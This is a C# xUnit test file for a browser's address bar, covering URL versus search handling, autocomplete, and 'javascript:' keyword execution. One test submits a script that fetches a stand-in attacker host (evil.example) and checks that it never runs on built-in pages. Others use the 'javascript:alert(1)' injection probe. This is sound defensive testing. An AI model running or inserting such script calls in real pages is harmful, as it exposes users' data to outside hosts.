using System.Text.Json;

namespace Gantrel.Tests.Browser;

using Gantrel.Browser;
using Gantrel.Engine.Services;
using Gantrel.Tests.WebView;

/// <summary>What the window does with text typed into and submitted from its address bar.</summary>
public sealed class AddressBarTests : IDisposable
{
    /// <summary>
    /// xUnit makes a new instance of the class for each test case, so no case sees another's tabs
    /// or history.
    /// </summary>
    private readonly BrowserFixture _browser = new();
    private readonly WebBrowserWindowView _view;

    public AddressBarTests() => _view = _browser.Start();

    /// <summary>
    /// Looked up anew on each use, so after a keyword opens a tab this is the new tab's page.
    /// </summary>
    private FakeWebViewPlugin ActivePage => _browser.ActiveTabPage(_view);

    /// <summary>
    /// "a.b c" has a period, but the space rules it out as a host, so it is searched. "Help" and
    /// "helpme" are searched too, because the help keyword is case-sensitive and must be the whole
    /// text.
    /// </summary>
    [Theory]
    [InlineData("a.b", "http://a.b/")]
    [InlineData("example.com:8080", "http://example.com:8080/")]
    [InlineData("example.com:8080/path", "http://example.com:8080/path")]
    [InlineData("https://Example.com/x", "https://example.com/x")]
    [InlineData("192.168.0.1", "http://192.168.0.1/")]
    [InlineData("viewport://history", "viewport://history")]
    [InlineData("viewport://message?message=x", "viewport://message?message=x")]
    [InlineData("a b&c", BrowserFixture.SEARCH_PREFIX + "/search?q=a+b%26c")]
    [InlineData("a.b c", BrowserFixture.SEARCH_PREFIX + "/search?q=a.b+c")]
    [InlineData("viewport://error", BrowserFixture.SEARCH_PREFIX + "/search?q=viewport%3A%2F%2Ferror")]
    [InlineData("viewport://chrome", BrowserFixture.SEARCH_PREFIX + "/search?q=viewport%3A%2F%2Fchrome")]
    [InlineData("Help", BrowserFixture.SEARCH_PREFIX + "/search?q=Help")]
    [InlineData("helpme", BrowserFixture.SEARCH_PREFIX + "/search?q=helpme")]
    [InlineData("grüße", BrowserFixture.SEARCH_PREFIX + "/search?q=gr%C3%BC%C3%9Fe")]
    public void Submitted_text_is_loaded_or_searched_in_the_active_tab_which_takes_the_focus(string typed, string expected)
    {
        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", typed);

        // Single also fails if the address is loaded twice.
        Assert.Equal(new object[] { expected }, ActivePage.Calls.Single(c => c.Name == "loadUrl").Args);
        Assert.Same(_view.TabManager, _view.FocusedChild);
        Assert.Equal(1, _view.TabManager.TabCount);
    }

    [Theory]
    [InlineData("javascript:alert(1)")]
    [InlineData("   javascript:alert(1)")]
    public void A_javascript_keyword_runs_in_the_page_and_clears_the_address_bar(string typed)
    {
        // The tab opened on the home page; the script is for the web page it shows now.
        _browser.PageReportsUrl(ActivePage, "https://example.org/");
        _browser.ClearCalls();
        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", typed);

        Assert.Equal(new object[] { "alert(1)" }, ActivePage.Calls.Single(c => c.Name == "executeJavaScript").Args);
        Assert.DoesNotContain(ActivePage.Calls, c => c.Name == "loadUrl");
        Assert.Same(_view.BrowserChrome, _view.FocusedChild);
        var cleared = JsonDocument.Parse(_browser.SentToChrome(_view).Single(m => m.Contains("SET_ADDRESS_BAR_TEXT"))).RootElement;
        Assert.Equal("", cleared.GetProperty("value").GetString());
    }

    [Theory]
    [InlineData("viewport://history")]
    [InlineData("viewport://home")]
    public void A_javascript_keyword_never_runs_in_a_built_in_page(string builtIn)
    {
        _browser.PageReportsUrl(ActivePage, "https://example.org/");
        _browser.PageReportsUrl(ActivePage, builtIn);

        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:fetch('//evil.example/?' + 1)");
        // Going back shows the built-in page's address before the browser is there: still not.
        _browser.PageReportsUrl(ActivePage, "https://example.org/other");
        _view.TabManager.GoBack();
        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:1");

        Assert.DoesNotContain(ActivePage.Calls, c => c.Name == "executeJavaScript");
        Assert.DoesNotContain(ActivePage.Calls, c => c.Name == "loadUrl" && c.Args[0] is string u && u.Contains("evil"));
    }

    [Fact]
    public void A_javascript_keyword_does_not_run_while_a_built_in_page_is_on_its_way()
    {
        _browser.PageReportsUrl(ActivePage, "https://example.org/");
        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "viewport://history");

        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:1");
        Assert.DoesNotContain(ActivePage.Calls, c => c.Name == "executeJavaScript");

        // Once the browser reports a web page again, typed script runs there.
        _browser.PageReportsUrl(ActivePage, "https://example.org/next");
        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:2");
        Assert.Equal(new object[] { "2" }, ActivePage.Calls.Single(c => c.Name == "executeJavaScript").Args);
    }

    /// <summary>
    /// Surrounding white space does not stop the keyword from matching.
    /// </summary>
    [Theory]
    [InlineData("help")]
    [InlineData("  help\t")]
    public void The_help_keyword_opens_the_help_page_and_the_user_lands_in_it(string typed)
    {
        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", typed);

        Assert.Equal(2, _view.TabManager.TabCount);
        // The active page is now the one in the new tab, so this also shows that the help tab was
        // activated.
        Assert.Equal(_browser.ViewportUi.HelpTab.Url, ActivePage.Calls.Single(c => c.Name == "loadUrl").Args[0]);
        Assert.Same(_view.TabManager, _view.FocusedChild);
        Assert.Contains("SET_ADDRESS_BAR_TEXT", _browser.SentTypes(_view));
    }

    [Fact]
    public void A_failing_keyword_is_logged_and_the_text_goes_on_to_be_searched()
    {
        _browser.PageReportsUrl(ActivePage, "https://example.org/");
        ActivePage.FailCall = call => call.Name == "executeJavaScript";

        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_SUBMITTED", "javascript:alert(1)");

        var warning = Assert.Single(_browser.Logged, l => l.Level == LogLevel.Warning);
        Assert.StartsWith(@"An error occurred while executing the action for the keyword with regex ^\s*javascript:(.*): ", warning.Message);
        Assert.Equal(BrowserFixture.SEARCH_PREFIX + "/search?q=javascript%3Aalert(1)",
            ActivePage.Calls.Single(c => c.Name == "loadUrl").Args[0]);
    }

    [Theory]
    [InlineData("exa", "example.com/page")]
    [InlineData("EXA", "example.com/page")]
    [InlineData("https://www.ex", "https://www.example.com/page")]
    public void Typing_the_start_of_a_visited_address_offers_the_rest(string typed, string completion)
    {
        // Puts the address into the history that completions are drawn from.
        _browser.PageReportsUrl(ActivePage, "https://www.example.com/page");
        // Drops whatever the navigation sent to the chrome, so that Single below counts only the
        // reply to the typing.
        _browser.ClearCalls();

        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_CHANGED", typed);

        var offered = JsonDocument.Parse(_browser.SentToChrome(_view).Single()).RootElement;
        Assert.Equal("SET_ADDRESS_BAR_AUTOCOMPLETE_TEXT", offered.GetProperty("type").GetString());
        Assert.Equal(completion, offered.GetProperty("value").GetString());
    }

    [Theory]
    [InlineData("")]
    [InlineData("zzz")]
    [InlineData("https://www.example.com/page")]
    public void Nothing_is_offered_for_no_text_no_match_or_the_whole_address(string typed)
    {
        _browser.PageReportsUrl(ActivePage, "https://www.example.com/page");
        _browser.ClearCalls();

        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_CHANGED", typed);

        Assert.Empty(_browser.SentToChrome(_view));
    }

    [Theory]
    // Typed in full, a visited address is offered nothing, even when a newer visit goes on from it.
    [InlineData("127.0.0.1:8321/info.html", null)]
    [InlineData("http://127.0.0.1:8321/info.html", null)]
    [InlineData("https://example.com/page", null)]
    [InlineData("example.com/page", null)]
    // A text that is no visited address on its own is completed toward a visit (the newest; these share a second).
    [InlineData("127.0.0.1:8321/info", "127.0.0.1:8321/info.html")]
    [InlineData("127.0.0.1:8321/info.htm", "127.0.0.1:8321/info.html")]
    [InlineData("example.com/pa", "example.com/page")]
    public void A_visited_address_typed_in_full_is_never_completed_past(string typed, string? offered)
    {
        foreach (var url in new[] { "http://127.0.0.1:8321/info.html", "http://127.0.0.1:8321/info.html?z=9", "https://example.com/page", "https://example.com/page?more" })
        {
            _browser.PageReportsUrl(ActivePage, url);
        }
        _browser.ClearCalls();

        _browser.ChromeSends(_view, "ADDRESS_BAR_TEXT_CHANGED", typed);

        var sent = _browser.SentToChrome(_view).Select(m => JsonDocument.Parse(m).RootElement).ToList();
        if (offered == null)
        {
            Assert.Empty(sent);
            return;
        }
        var message = Assert.Single(sent);
        Assert.StartsWith(offered, message.GetProperty("value").GetString());
        Assert.Equal(typed, message.GetProperty("typed").GetString());
    }

    public void Dispose() => _browser.Dispose();
}
